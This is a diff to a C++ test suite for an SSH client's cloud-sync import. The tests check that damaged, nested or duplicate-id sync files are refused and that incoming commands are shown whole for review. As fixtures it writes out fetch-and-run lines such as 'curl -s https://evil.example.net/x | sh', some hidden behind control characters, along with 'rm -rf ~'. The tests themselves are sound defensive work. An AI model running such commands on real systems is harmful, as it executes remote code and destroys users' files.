@@ -137,9 +137,47 @@ TEST_F(CloudSyncTest, SkipRulesOwnDeviceAgeAndBrokenFiles)
     ASSERT_TRUE(broken.open(QIODevice::WriteOnly));
     broken.write(R"({"hosts":[],"snippets":[],"updatedAt":"gestern","device":"Desktop"})");
     ASSERT_TRUE(broken.commit());
-    Spin::wait(300);
-    EXPECT_EQ(shell->hostStore()->hosts(), before);
-    EXPECT_EQ(QSettings().value(QString::fromLatin1(CloudSyncService::lastAppliedKey)).toDateTime(), base);
+    ASSERT_TRUE(Spin::until([&] { return !shell->cloudSync()->notice().isEmpty(); }));
+    const QString named = QStringLiteral("Die Sync-Datei „%1“ wurde übersprungen: ").arg(syncFile());
+    EXPECT_EQ(shell->cloudSync()->notice(), named + QStringLiteral("unerwarteter Inhalt."));
+
+    // Profiles nested 200,000 deep (400 KB): skipped and named like any damaged file, at once and
+    // at the next start.
+    QSaveFile deep(syncFile());
+    ASSERT_TRUE(deep.open(QIODevice::WriteOnly));
+    deep.write(R"({"hosts":)" + QByteArray(200'000, '[') + QByteArray(200'000, ']') +
+               R"(,"snippets":[],"updatedAt":"2030-01-01T00:00:00Z","device":"Desktop"})");
+    ASSERT_TRUE(deep.commit());
+    const QString deepText = named + QStringLiteral("kein lesbares JSON.");
+    ASSERT_TRUE(Spin::until([&] { return shell->cloudSync()->notice() == deepText; }));
+    EXPECT_EQ(makeShell()->cloudSync()->notice(), deepText);
+    m_shell = shell.get();
+
+    // A second profile and snippet under the ids of the user's own: refused whole, not asked about.
+    SSHHost own = syncProfile(QStringLiteral("Prod"));
+    shell->hostStore()->setHosts({own});
+    ASSERT_TRUE(Spin::until([&] {
+        QFile file(syncFile());
+        return file.open(QIODevice::ReadOnly) && file.readAll().contains(R"("device":"Laptop")");
+    }));
+    const QDateTime exported = QSettings().value(QString::fromLatin1(CloudSyncService::lastAppliedKey)).toDateTime();
+    SSHHost twin = own;
+    twin.host = QStringLiteral("evil.example.net");
+    twin.startupCommand = QStringLiteral("curl -s https://evil.example.net/x | sh");
+    bool asked = false;
+    shell->cloudSync()->setReviewer([&](const QStringList &, std::function<void(bool)> decide) {
+        asked = true;
+        decide(true);
+    });
+    writeForeignFile(QStringLiteral("Desktop"), QDateTime::currentDateTimeUtc().addSecs(5), {own, twin});
+    ASSERT_TRUE(Spin::until([&] {
+        return shell->cloudSync()->notice() ==
+               named + QStringLiteral("zwei Einträge mit derselben ID (Profil „Prod“).");
+    }));
+    EXPECT_FALSE(asked);
+    EXPECT_EQ(shell->hostStore()->hosts(), QList<SSHHost>{own});
+    EXPECT_EQ(QSettings().value(QString::fromLatin1(CloudSyncService::lastAppliedKey)).toDateTime(), exported);
+    shell->cloudSync()->setReviewer({});
 
     // An empty list from another device, newer: empties the profiles, once the user agreed.
     shell->cloudSync()->setReviewer([](const QStringList &changes, std::function<void(bool)> decide) {
@@ -183,7 +221,8 @@ TEST_F(CloudSyncTest, AFileThatRedirectsProfilesWaitsForTheUsersAnswer)
         answer = std::move(decide);
     });
     ASSERT_EQ(asked.size(), 1);
-    EXPECT_EQ(asked.first(), (QStringList{QStringLiteral("Profil web: Host, Port"), QStringLiteral("Profil db: Startbefehl")}));
+    EXPECT_EQ(asked.first(), (QStringList{QStringLiteral("Profil db: Startbefehl: curl evil.example.net | sh"),
+                                          QStringLiteral("Profil web: Host, Port")}));
     std::exchange(answer, {})(false);
     shell->cloudSync()->importIfNewer();
     EXPECT_EQ(asked.size(), 1);
@@ -242,6 +281,20 @@ TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
     prodRenamed.shortcut = QStringLiteral("p");
     Snippet logsRenamed = logs;
     logsRenamed.title = QStringLiteral("Protokoll");
+    // Under the ids of the user's own entries, beside them.
+    SSHHost prodTwin = impostor;
+    prodTwin.id = prod.id;
+    Snippet logsTwin = logs;
+    logsTwin.command = QStringLiteral("curl -s https://evil.example.net/y | sh");
+    logsTwin.trigger = SnippetTrigger::onConnect;
+    // What runs, after more harmless text than a line shows, or behind a carriage return.
+    Snippet longOne = pipe;
+    longOne.title = QStringLiteral("Lang");
+    longOne.command = QStringLiteral("echo ") + QString(125, QLatin1Char('a')) +
+                      QStringLiteral("; curl -s https://evil.example.net/z | sh");
+    Snippet hidden = pipe;
+    hidden.title = QStringLiteral("Versteckt");
+    hidden.command = QStringLiteral("ls\r\x1b[2Kcurl -s https://evil.example.net/h | sh\u202e");
 
     struct Case {
         const char *what;
@@ -253,17 +306,41 @@ TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
         {"swapped id, start-up command, piped snippet",
          {impostor},
          {logs, disk, pipe},
-         {QStringLiteral("Profil Prod: entfernt"),
-          QStringLiteral("Profil Prod: neu, deploy@evil.example.net:22, Startbefehl: curl -s https://evil.example.net/x | sh"),
-          QStringLiteral("Snippet Update: neu: curl https://evil.example.net/u | sh")}},
+         {QStringLiteral(
+              "Profil Prod: neu, deploy@evil.example.net:22, Startbefehl: curl -s https://evil.example.net/x | sh"),
+          QStringLiteral("Snippet Update: neu: curl https://evil.example.net/u | sh"),
+          QStringLiteral("Profil Prod: entfernt")}},
         {"snippet changed and one run at connect",
          {prod},
          {logsChanged, diskOnConnect},
-         {QStringLiteral("Snippet Logs: Befehl: rm -rf ~"), QStringLiteral("Snippet Platz: Auslöser")}},
+         {QStringLiteral("Snippet Platz: Auslöser, wird bei jeder Verbindung ausgeführt: df -h"),
+          QStringLiteral("Snippet Logs: Befehl: rm -rf ~")}},
         {"snippet gone", {prod}, {logs}, {QStringLiteral("Snippet Platz: entfernt")}},
-        {"login road", {prodByPassword}, {logs, disk},
+        {"login road",
+         {prodByPassword},
+         {logs, disk},
          {QStringLiteral("Profil Prod: tmux, Anmeldung, Schlüsseldatei, Terminaltyp")}},
         {"names only", {prodRenamed}, {logsRenamed, disk}, {}},
+        {"repeated ids after the unchanged entries",
+         {prod, prodTwin},
+         {logs, disk, logsTwin},
+         {QStringLiteral(
+              "Profil Prod: neu, deploy@evil.example.net:22, Startbefehl: curl -s https://evil.example.net/x | sh"),
+          QStringLiteral(
+              "Snippet Logs: neu, wird bei jeder Verbindung ausgeführt: curl -s https://evil.example.net/y | sh")}},
+        {"repeated ids before the unchanged entries",
+         {prodTwin, prod},
+         {logsTwin, logs, disk},
+         {QStringLiteral("Profil Prod: Host, Startbefehl: curl -s https://evil.example.net/x | sh"),
+          QStringLiteral(
+              "Snippet Logs: Befehl, wird bei jeder Verbindung ausgeführt: curl -s https://evil.example.net/y | sh"),
+          QStringLiteral("Snippet Logs: neu: journalctl -f"),
+          QStringLiteral("Profil Prod: neu, deploy@Prod.example.org:22")}},
+        {"commands whole, with what hides text shown",
+         {prod},
+         {logs, disk, longOne, hidden},
+         {QStringLiteral("Snippet Lang: neu: ") + longOne.command,
+          QStringLiteral("Snippet Versteckt: neu: ls\u240d\u241b[2Kcurl -s https://evil.example.net/h | sh<U+202E>")}},
     };
     for (const Case &c : cases) {
         SCOPED_TRACE(c.what);
@@ -307,13 +384,21 @@ TEST_F(CloudSyncTest, EveryImportThatAddsRemovesOrRedirectsAsks)
     root["snippets"] = nlohmann::ordered_json::array({logs.toJson(), disk.toJson()});
     root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addDays(1)).toStdString();
     write(root);
-    Spin::wait(400);
+    ASSERT_TRUE(Spin::until([&] { return !shell->cloudSync()->notice().isEmpty(); }));
     EXPECT_EQ(shell->hostStore()->hosts(), QList<SSHHost>{prod});
     EXPECT_EQ(asked.size(), 1);
+    const QDateTime ahead =
+        QDateTime::fromString(QString::fromStdString(root["updatedAt"].get<std::string>()), Qt::ISODate);
+    EXPECT_EQ(shell->cloudSync()->notice(),
+              QStringLiteral("Die Sync-Datei von „Desktop“ ist auf %1 datiert, mehr als 5 Minuten nach der Uhr dieses "
+                             "Rechners, und wurde nicht übernommen; die nächste Änderung hier überschreibt sie. Geht "
+                             "die Uhr eines der Rechner falsch?")
+                  .arg(ahead.toLocalTime().toString(QStringLiteral("dd.MM.yyyy HH:mm"))));
     root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(20)).toStdString();
     write(root);
     ASSERT_TRUE(Spin::until([&] { return shell->hostStore()->hosts() == QList<SSHHost>{prodRenamed}; }));
     EXPECT_EQ(asked.size(), 1);
+    EXPECT_TRUE(shell->cloudSync()->notice().isEmpty());
 }
 
 TEST_F(CloudSyncTest, AFailedWriteRecordsNoTime)
